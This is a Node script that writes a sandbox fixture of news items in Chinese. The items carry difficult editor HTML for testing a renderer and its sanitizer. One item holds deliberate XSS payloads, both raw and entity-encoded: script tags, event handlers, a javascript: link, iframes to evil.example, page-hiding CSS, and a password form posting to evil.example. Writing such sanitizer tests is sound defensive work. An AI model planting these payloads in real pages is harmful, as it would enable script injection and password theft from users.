// Writes sandbox/data/news-rich.json: news items whose bodies are the editors'
// HTML at its hardest — whole documents, blank entities, indents in em and px,
// pictures and videos on the content system's private origins, and hostile
// markup raw and entity-encoded. Run: node sandbox/tools/make-news-bodies.mjs
//
// The private origins below are the app's default VITE_CONTENT_INTERNAL_ORIGINS;
// the app rewrites them to the app server, which serves the same files.

import { writeFileSync } from 'node:fs';
import { fileURLToPath } from 'node:url';

/**
 * Two origins are used so that a rewrite that handles just one of them leaves broken media behind
 * in both of the first two bodies.
 */
const INTERNAL_A = 'http://10.16.8.21:8080';
const INTERNAL_B = 'http://192.168.20.15';
const OUT = fileURLToPath(new URL('../data/news-rich.json', import.meta.url));

const briefing = `<!DOCTYPE html>
<html lang="zh-CN">
<head>
  <meta charset="utf-8">
  <title>政务服务中心宣传片</title>
  <style>body { background: #000; color: #fff; } p { font-size: 40px; }</style>
</head>
<body class="article">
  <h2>一、宣传片简介</h2>
  <p>&nbsp;&nbsp;&nbsp;&nbsp;为方便市民了解政务服务中心的办事流程，市政务服务管理局制作了宣传片，现予发布。</p>
  <p><video src="${INTERNAL_A}/static/files/media/briefing.mp4" controls poster="${INTERNAL_A}/static/files/mapped/qnr-img/news/service.svg"></video></p>
  <p style="text-indent: 2em; color: #333">\u3000\u3000宣传片时长约三分钟，介绍了预约取号、综合窗口受理、“一件事一次办”等服务。</p>
  <h3>二、观看方式</h3>
  <p>  市民也可复制以下地址在浏览器中观看：${INTERNAL_B}/static/files/media/briefing-2.mp4</p>
  <p><img src="${INTERNAL_A}/static/files/mapped/qnr-img/news/city.svg" alt="政务服务中心外景"></p>
  <p style="text-indent: 32px">  政务服务中心位于市民中心二楼，工作日 9:00—17:00 对外办公。</p>
  <p>温馨提示：文中的 &amp;nbsp; 是网页中的空格写法，&amp;lt;b&amp;gt; 是加粗标记的写法。</p>
</body>
</html>`;

/**
 * The picture addresses differ in form: from the root, relative with single quotes, and on a
 * private origin with a file name that says it is missing. The indents spell one character as
 * &#160; and &#xa0;, and rpx is no CSS unit, so a browser drops that radius unless it is
 * converted.
 */
const pictures = `<p>&#160;&#160;为推进公园城市建设，我市今年将新建和改造口袋公园 30 处。</p>
<p><img src="/static/files/mapped/qnr-img/news/park.svg" alt="口袋公园效果图"></p>
<p style="line-height: 2">&#xa0;&#xa0;&#xa0;新建公园将优先布局在老旧小区周边，方便老人和儿童就近休闲。</p>
<p><img src='static/files/mapped/qnr-img/news/transport.svg' style="border-radius: 12rpx" alt="公园周边公交线路"></p>
<p><img src="${INTERNAL_B}/static/files/mapped/qnr-img/news/missing-picture.png" alt="一张已下线的图片"></p>
<p>详情请见<a href="${INTERNAL_A}/static/demo/page.html">市园林局公告</a>。</p>`;

/**
 * Each script or event handler stores its own name in window.__hostile, so after rendering the
 * value tells which one ran. The entity-encoded copies are plain text until something decodes the
 * body; they check that filtering also covers the decoded form. The style blocks would hide the
 * page or the article if they took effect.
 */
const hostile = `<p>　　本文用于检验内容安全：以下各段中的脚本与事件都不应执行。</p>
<script>window.__hostile = 'script'; alert('script')</script>
&lt;script&gt;window.__hostile = 'encoded script'&lt;/script&gt;
<p><img src="x-not-found.png" onerror="window.__hostile = 'onerror'" alt="坏图"></p>
&lt;img src=x onerror=&quot;window.__hostile='encoded onerror'&quot;&gt;
<p><a href="javascript:window.__hostile='javascript'">点我（javascript: 链接）</a></p>
<p><a href="https://www.example.gov.cn/" onclick="window.__hostile='onclick'">政府网站（http 链接）</a></p>
<iframe src="https://evil.example/"></iframe>
&lt;iframe src=&quot;https://evil.example/&quot;&gt;&lt;/iframe&gt;
<style>body { display: none !important; }</style>
&lt;style&gt;.q-news-detail { display: none }&lt;/style&gt;
<p onmouseover="window.__hostile='onmouseover'" style="padding: 20rpx; background: #f5f7fa">本段带有 20rpx 的内边距。</p>
<form action="https://evil.example/"><input name="password" placeholder="请输入密码"><button>提交</button></form>`;

const items = [
  {
    id: 47,
    title: '市政务服务中心宣传片发布',
    image: '/static/files/mapped/qnr-img/news/service.svg',
    is_top: false,
    source: '市政务服务管理局',
    category: 1,
    create_time: '2026-01-11 10:20:00',
    read_count: 286,
    content: briefing,
  },
  {
    id: 48,
    title: '今年新建和改造口袋公园30处',
    image: '/static/files/mapped/qnr-img/news/park.svg',
    is_top: false,
    source: '市园林局',
    category: 4,
    create_time: '2026-01-10 15:00:00',
    read_count: 975,
    content: pictures,
  },
  {
    id: 49,
    title: '网页内容安全检验稿',
    image: '',
    is_top: false,
    source: '',
    category: 3,
    create_time: '2025-06-01 09:00:00',
    read_count: 3,
    content: hostile,
  },
];

// This runs as soon as the module loads, with no check for direct use, so an import also rewrites
// the file.
writeFileSync(OUT, JSON.stringify({ items }, null, 2) + '\n');
console.log(`wrote ${items.length} items to ${OUT}`);
